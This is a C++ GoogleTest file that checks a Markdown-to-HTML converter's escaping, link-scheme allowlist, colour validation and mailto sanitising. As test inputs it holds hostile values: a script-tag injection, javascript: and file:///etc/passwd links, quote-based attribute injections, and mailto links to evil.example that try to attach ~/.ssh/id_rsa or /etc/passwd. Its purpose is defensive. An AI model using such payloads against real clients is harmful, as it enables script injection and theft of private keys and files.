/*
 * Checks a converter from inline Markdown to HTML: the markup it produces, which links it accepts,
 * and the address it hands over for opening. The two Markdown tables go through one helper that
 * checks the surrounding span and strips it, so their rows hold only the part that varies. The
 * colour and mail tests call the converter directly, and no state passes between tests.
 */
#include "Components/InlineMarkdown.h"

#include <gtest/gtest.h>

using marl::InlineMarkdown;

namespace {

// The converted text without the wrapper that keeps whitespace.
QString inner(const QString &markdown)
{
    QString html = InlineMarkdown::toHtml(markdown);
    const QString open = QStringLiteral("<span style=\"white-space: pre-wrap\">");
    EXPECT_TRUE(html.startsWith(open));
    EXPECT_TRUE(html.endsWith(QStringLiteral("</span>")));
    // The 7 is the length of the closing span tag. The checks above do not stop the test, so this
    // cut runs even when the wrapper is missing. Empty Markdown must still produce the wrapper,
    // with nothing inside.
    return html.mid(open.size(), html.size() - open.size() - 7);
}

} // namespace

TEST(InlineMarkdown, RendersInlineSyntaxAndKeepsBlocksLiteral)
{
    // Whatever is not a complete inline form must come out as typed, apart from HTML escaping:
    // block markers, an unclosed pair, asterisks with spaces on both sides. Escaping holds inside
    // code spans too.
    const std::pair<const char *, const char *> cases[] = {
        {"a **bold** word", "a <b>bold</b> word"},
        {"an *emphasised* word", "an <i>emphasised</i> word"},
        {"some `code <b>` here", "some <code>code &lt;b&gt;</code> here"},
        {"~~gone~~ now", "<s>gone</s> now"},
        {"**bold and *both***", "<b>bold and <i>both</i></b>"},
        {"# not a heading", "# not a heading"},
        {"- not a list", "- not a list"},
        {"line one\nline two", "line one<br>line two"},
        {"an **unclosed marker", "an **unclosed marker"},
        {"2 * 3 * 4", "2 * 3 * 4"},
        {"escaped \\*stars\\*", "escaped *stars*"},
        {"<script>alert(1)</script> & \"q\"", "&lt;script&gt;alert(1)&lt;/script&gt; &amp; &quot;q&quot;"},
        {"", ""},
    };
    for (const auto &[markdown, html] : cases)
        EXPECT_EQ(inner(QString::fromUtf8(markdown)), QString::fromUtf8(html)) << markdown;
}

TEST(InlineMarkdown, OnlySafeLinksBecomeLinks)
{
    const std::pair<const char *, const char *> cases[] = {
        {"see [the docs](https://example.com/a?b=1)", "see <a href=\"https://example.com/a?b=1\">the docs</a>"},
        {"[plain](http://example.com)", "<a href=\"http://example.com\">plain</a>"},
        {"[mail us](mailto:help@example.com)", "<a href=\"mailto:help@example.com\">mail us</a>"},
        {"[connect](marl://connect?target=claude)", "<a href=\"marl://connect?target=claude\">connect</a>"},
        {"[run](javascript:alert(1))", "run"},
        {"[open](file:///etc/passwd)", "open"},
        {"[other](marl://auth-callback?code=1)", "other"},
        {"[relative](docs/page)", "relative"},
        {"[**strong** label](https://example.com)", "<a href=\"https://example.com\"><b>strong</b> label</a>"},
        {"[quote\"](https://example.com/\"onmouseover=x)", "quote&quot;"}, // not a valid address
        {"[not a link] (https://example.com)", "[not a link] (https://example.com)"},
    };
    for (const auto &[markdown, html] : cases)
        EXPECT_EQ(inner(QString::fromUtf8(markdown)), QString::fromUtf8(html)) << markdown;
}

TEST(InlineMarkdown, ActivatesOnlyWebMailAndConnectLinks)
{
    EXPECT_TRUE(InlineMarkdown::isActivatable(QUrl(QStringLiteral("HTTPS://example.com"))));
    // Upper case and a slash before the query must not matter.
    EXPECT_TRUE(InlineMarkdown::isActivatable(QUrl(QStringLiteral("MARL://Connect/?target=codex"))));
    // An accepted scheme with nothing after it is still refused.
    EXPECT_FALSE(InlineMarkdown::isActivatable(QUrl(QStringLiteral("https:"))));
    EXPECT_FALSE(InlineMarkdown::isActivatable(QUrl(QStringLiteral("mailto:"))));
    EXPECT_FALSE(InlineMarkdown::isActivatable(QUrl(QStringLiteral("ftp://example.com"))));
}

TEST(InlineMarkdown, LinksTakeAValidColourOnly)
{
    EXPECT_TRUE(InlineMarkdown::toHtml(QStringLiteral("[a](https://example.com)"), QStringLiteral("#526f89"))
                    .contains(QStringLiteral("<a href=\"https://example.com\" style=\"color:#526f89\">a</a>")));
    // The quote in this value would end the style attribute and start another, so an invalid
    // colour must leave out the whole style.
    EXPECT_FALSE(InlineMarkdown::toHtml(QStringLiteral("[a](https://example.com)"), QStringLiteral("red\" onclick=\"x"))
                     .contains(QStringLiteral("color")));
}

// A mail link reaches the mail program with its address, copies, subject and body only: a field
// such as "attach" would have it attach a file of the user's.
TEST(InlineMarkdown, AMailLinkOpensWithItsAddressCopiesSubjectAndBodyOnly)
{
    // Field names are matched without regard to case and after percent-decoding: %61ttach is
    // dropped as attach, %53ubject stays as Subject. Kept fields hold their order, bcc goes while
    // cc and to stay, and the question mark goes when no field is left. Other schemes keep their
    // query whole.
    const std::pair<const char *, const char *> cases[] = {
        {"mailto:x@evil.example?attach=~/.ssh/id_rsa", "mailto:x@evil.example"},
        {"mailto:x@evil.example?subject=Hi%20there&attach=/etc/passwd&body=a%26b&cc=y@example.com",
         "mailto:x@evil.example?subject=Hi%20there&body=a%26b&cc=y@example.com"},
        {"mailto:x@example.com?Subject=Hi&ATTACHMENT=a&%61ttach=b&bcc=z@example.com&to=w@example.com",
         "mailto:x@example.com?Subject=Hi&to=w@example.com"},
        {"mailto:x@example.com?%53ubject=Hi&body", "mailto:x@example.com?Subject=Hi&body"},
        {"mailto:x@example.com", "mailto:x@example.com"},
        {"https://example.com/?attach=a&x=1", "https://example.com/?attach=a&x=1"},
    };
    for (const auto &[link, opened] : cases) {
        SCOPED_TRACE(link);
        // Comparing the fully encoded form shows that a%26b stays encoded; decoded, its ampersand
        // would split the body into two fields.
        EXPECT_EQ(InlineMarkdown::openable(QUrl(QString::fromLatin1(link), QUrl::StrictMode)).toString(QUrl::FullyEncoded),
                  QString::fromLatin1(opened));
    }
}
